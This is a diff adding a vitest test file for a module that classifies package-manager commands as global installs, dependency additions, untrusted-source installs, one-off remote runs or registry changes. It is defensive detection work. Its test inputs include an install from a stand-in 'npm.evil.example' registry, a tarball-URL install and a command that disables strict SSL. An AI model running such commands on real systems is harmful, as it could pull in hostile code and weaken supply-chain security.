@@ -1,0 +1,243 @@
+import { describe, expect, it } from 'vitest';
+import {
+  globalInstall,
+  installCall,
+  nameOf,
+  remoteRun,
+  untrustedSpec,
+} from '../../src/match/checks/packages';
+import { CTX, checkHit, memoryProbe } from './helpers';
+
+const argv = (line: string): string[] => line.split(' ');
+
+describe('installs for the system or the user', () => {
+  it.each([
+    ['npm install -g typescript', 'npm install *'],
+    ['pnpm add --global x', 'pnpm add *'],
+    ['sudo apt-get install -y nginx', 'apt-get install *'],
+    ['apt install jq', 'apt install *'],
+    ['brew install jq', 'brew install *'],
+    ['pip install --user httpie', 'pip install *'],
+    ['python3 -m pip install --break-system-packages x', 'pip install *'],
+    ['pip3.12 uninstall --user x', 'pip uninstall *'],
+    ['cargo install ripgrep', 'cargo install *'],
+    ['go install golang.org/x/tools/gopls@latest', 'go install *'],
+    ['uv tool install ruff', 'uv tool install *'],
+    ['uv pip install --system x', 'uv pip install *'],
+    ['dotnet tool install -g dotnet-ef', 'dotnet tool install *'],
+    ['composer global require x/y', 'composer global *'],
+    ['nix profile install nixpkgs#jq', 'nix profile *'],
+    ['pacman -S jq', 'pacman *'],
+    ['pacman -Syu', 'pacman *'],
+    ['yay -R x', 'yay *'],
+    ['dpkg -i x.deb', 'dpkg *'],
+    ['rpm -Uvh x.rpm', 'rpm *'],
+    ['nix-env -iA nixpkgs.jq', 'nix-env *'],
+    ['softwareupdate --install-rosetta', 'softwareupdate *'],
+    ['xbps-install -S jq', 'xbps-install *'],
+    ['yarn global add x', 'yarn global *'],
+  ])('%j installs globally with %j', (line, pattern) => {
+    expect(checkHit('cmd.globalInstall', line)).toEqual({
+      rule: '',
+      text: line.replace('sudo ', ''),
+      always: pattern,
+    });
+  });
+
+  it.each([
+    'npm install lodash',
+    'pip install requests',
+    'apt list --installed',
+    'brew list',
+    'cargo build',
+    'go get x',
+    'pacman -Ss jq',
+    'pacman -Si jq',
+    'pacman -Q',
+    'uv pip install x',
+    'dotnet tool install dotnet-ef',
+    'xbps-install',
+    'dpkg -l',
+  ])('%j is no global install', (line) => {
+    expect(globalInstall(argv(line))).toBeUndefined();
+  });
+});
+
+describe('dependencies added', () => {
+  it.each([
+    ['npm install lodash', 'lodash'],
+    ['npm i -D vitest@4 --registry https://r', 'vitest@4'],
+    ['yarn add react react-dom', 'react react-dom'],
+    ['pnpm install zod', 'zod'],
+    ['pip install requests', 'requests'],
+    ['pip install -e ./lib', './lib'],
+    ['uv add httpx', 'httpx'],
+    ['poetry add pytest', 'pytest'],
+    ['pipenv install flask', 'flask'],
+    ['cargo add serde --features derive', 'serde'],
+    ['go get github.com/x/y@v1', 'github.com/x/y@v1'],
+    ['bundle add rails', 'rails'],
+    ['composer require monolog/monolog', 'monolog/monolog'],
+    ['dotnet add app.csproj package Serilog', 'Serilog'],
+    ['flutter pub add http', 'http'],
+  ])('%j adds %j', (line, packages) => {
+    expect(checkHit('cmd.addDep', line)?.target).toBe(packages);
+  });
+
+  it.each([
+    'npm install',
+    'npm install -g typescript',
+    'pip install -r requirements.txt',
+    'pip install -e .',
+    'pnpm install',
+    'yarn install',
+    'cargo install ripgrep',
+    'gem install rails',
+    'npm run build',
+  ])('%j adds no named package', (line) => {
+    expect(checkHit('cmd.addDep', line)).toBeUndefined();
+  });
+
+  it('reads a pip install of nothing but options as a call with no packages', () => {
+    expect(installCall(argv('pip install -r req.txt'))).toEqual({
+      eco: 'py',
+      packages: [],
+      opts: [['-r', 'req.txt']],
+      global: false,
+    });
+  });
+});
+
+describe('packages from where they come from', () => {
+  it.each([
+    ['npm install git+https://github.com/o/r.git', 'git+https://github.com/o/r.git'],
+    ['npm install user/repo', 'user/repo'],
+    ['npm install user/repo#v1', 'user/repo#v1'],
+    ['pnpm add ./vendor/lib.tgz', './vendor/lib.tgz'],
+    ['pip install ./dist/x-1.0-py3-none-any.whl', './dist/x-1.0-py3-none-any.whl'],
+    ['pip install https://x.example/p.tar.gz', 'https://x.example/p.tar.gz'],
+    ['pip install -e ./lib', './lib'],
+    ['npm install x@github:o/r', 'x@github:o/r'],
+    ['cargo install --git https://github.com/o/r', 'https://github.com/o/r'],
+    ['pip install --index-url https://pypi.corp.example/simple x', 'pypi.corp.example'],
+    ['pip install -i ./wheels x', './wheels'],
+    ['pip install --trusted-host pypi.corp x', 'pypi.corp'],
+    ['npm install -g --registry=https://npm.evil.example x', 'npm.evil.example'],
+  ])('%j installs from %j', (line, target) => {
+    expect(checkHit('cmd.untrustedSource', line)?.target).toBe(target);
+  });
+
+  it.each([
+    'npm install @scope/pkg',
+    'npm install lodash@^4',
+    'go get https://example.com/mod',
+    'pip install --index-url https://pypi.org/simple x',
+    'pip install -e .',
+    'npm install --registry registry.npmjs.org x',
+  ])('%j comes from a registry', (line) => {
+    expect(checkHit('cmd.untrustedSource', line)).toBeUndefined();
+  });
+
+  it.each([
+    ['git+ssh://git@x/r', 'go', true],
+    ['owner/name', 'py', false],
+    ['@scope/name', 'js', false],
+    ['X.ZIP', 'rust', true],
+    ['~/src/lib', 'ruby', true],
+  ])('spec %j of %s is untrusted: %j', (spec, eco, untrusted) => {
+    expect(untrustedSpec(spec, eco as never)).toBe(untrusted);
+  });
+});
+
+describe('one-off runs', () => {
+  it.each([
+    ['npx create-vite@latest app', { eco: 'js', pkg: 'create-vite@latest', bin: 'create-vite' }],
+    ['npx -y -p @angular/cli@17 ng new x', { eco: 'js', pkg: '@angular/cli@17', bin: 'ng' }],
+    ['pnpm dlx @scope/tool@2 run', { eco: 'js', pkg: '@scope/tool@2', bin: 'tool' }],
+    ['npm exec --package=cowsay -- cowsay hi', { eco: 'js', pkg: 'cowsay', bin: 'cowsay' }],
+    ['uvx --from ruff==0.5 ruff check', { eco: 'py', pkg: 'ruff==0.5', bin: 'ruff' }],
+    ['pipx run black .', { eco: 'py', pkg: 'black', bin: 'black' }],
+    ['deno run -A npm:cowsay', { eco: 'deno', pkg: 'npm:cowsay', bin: 'npm:cowsay' }],
+    ['deno run main.ts', undefined],
+    ['npm run build', undefined],
+    ['pnpm exec tsc', undefined],
+    ['bun run dev', undefined],
+    ['npx', undefined],
+  ])('%j is %j', (line, run) => {
+    expect(remoteRun(argv(line))).toEqual(run);
+  });
+
+  it('hits a run the project does not list, with the runner and the package as written', () => {
+    expect(checkHit('cmd.runRemote', 'npx create-vite@latest app')).toEqual({
+      rule: '',
+      text: 'npx create-vite@latest app',
+      always: 'npx create-vite@latest',
+      target: 'create-vite@latest',
+    });
+  });
+
+  it.each([
+    [{ '/p/node_modules/.bin/create-vite': '#!/usr/bin/env node' }, 'npx create-vite@latest app', false],
+    [{ '/p/package.json': '{"devDependencies":{"create-vite":"^5"}}' }, 'npx create-vite@latest app', false],
+    [{ '/p/package.json': '{"devDependencies":{"vite":"^5"}}' }, 'npx create-vite@latest app', true],
+    [{ '/p/package.json': 'not json' }, 'npx create-vite app', true],
+    [{ '/p/sub/package.json': '{"dependencies":{"x":"1"}}' }, 'cd sub && npx x', false],
+    [
+      { '/p/package.json': '{"dependencies":{"@angular/cli":"17"}}' },
+      'npx -p @angular/cli@17 ng new x',
+      false,
+    ],
+    [{ '/p/pyproject.toml': 'dependencies = [\n  "Ruff>=0.5",\n]' }, 'uvx ruff check', false],
+    [{ '/p/requirements.txt': 'ruff-lsp==1\n' }, 'uvx ruff check', true],
+    [{ '/p/package.json': '{"dependencies":{"npm:cowsay":"1"}}' }, 'deno run npm:cowsay', true],
+  ])('with %j, %j hits: %j', (files, line, hits) => {
+    const ctx = { ...CTX, probe: memoryProbe(files) };
+    expect(checkHit('cmd.runRemote', line, ctx) !== undefined).toBe(hits);
+  });
+
+  it.each([
+    ['@scope/name@1.2', '@scope/name'],
+    ['name@^1', 'name'],
+    ['ruff>=0.5', 'ruff'],
+    ['plain', 'plain'],
+  ])('the name of %j is %j', (spec, name) => {
+    expect(nameOf(spec)).toBe(name);
+  });
+});
+
+describe('registry changes', () => {
+  it.each([
+    ['echo registry=https://x > .npmrc', '/p/.npmrc', undefined],
+    ['tee ~/.cargo/config.toml', '/h/.cargo/config.toml', undefined],
+    ['cp s.xml ~/.m2/settings.xml', '/h/.m2/settings.xml', undefined],
+    ['npm config set registry https://npm.corp', 'registry', 'npm config *'],
+    ['yarn config set npmRegistryServer https://x', 'npmRegistryServer', 'yarn config *'],
+    ['npm set strict-ssl false', 'strict-ssl', 'npm config *'],
+    ['npm config edit', undefined, 'npm config *'],
+    ['export PIP_INDEX_URL=https://x', 'PIP_INDEX_URL', undefined],
+    ['go env -w GOPROXY=https://proxy.corp', 'GOPROXY', 'go env *'],
+    ['pip config set global.index-url https://x', undefined, 'pip config *'],
+    ['poetry source add corp https://x', undefined, 'poetry source *'],
+    ['poetry config http-basic.corp user pass', undefined, 'poetry config *'],
+    ['gem sources --add https://x', undefined, 'gem sources *'],
+    ['conda config --add channels corp', undefined, 'conda config *'],
+  ])('%j changes %j', (line, target, always) => {
+    const hit = checkHit('cmd.registryChange', line);
+    expect(hit).toBeDefined();
+    expect(hit?.target).toBe(target);
+    expect(hit?.always).toBe(always);
+  });
+
+  it.each([
+    'npm config get registry',
+    'npm config set init-author-name x',
+    'go env GOPROXY',
+    'cat .npmrc',
+    'export PATH=/usr/bin',
+    'echo x > config.toml',
+    'pip install x',
+    'poetry config virtualenvs.in-project true',
+  ])('%j changes no registry', (line) => {
+    expect(checkHit('cmd.registryChange', line)).toBeUndefined();
+  });
+});
